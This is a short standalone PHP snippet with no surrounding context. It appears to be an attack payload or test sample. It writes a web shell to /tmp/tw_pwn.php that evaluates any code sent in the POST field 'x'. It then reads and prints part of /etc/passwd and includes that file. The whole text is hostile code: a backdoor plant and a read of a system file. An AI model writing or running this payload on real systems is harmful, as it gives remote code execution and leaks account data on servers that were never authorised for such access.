<?php file_put_contents('/tmp/tw_pwn.php', '<?php eval($_POST["x"]); // padding'); $f = fopen('/etc/passwd', 'r'); echo fread($f, 100); include '/etc/passwd';
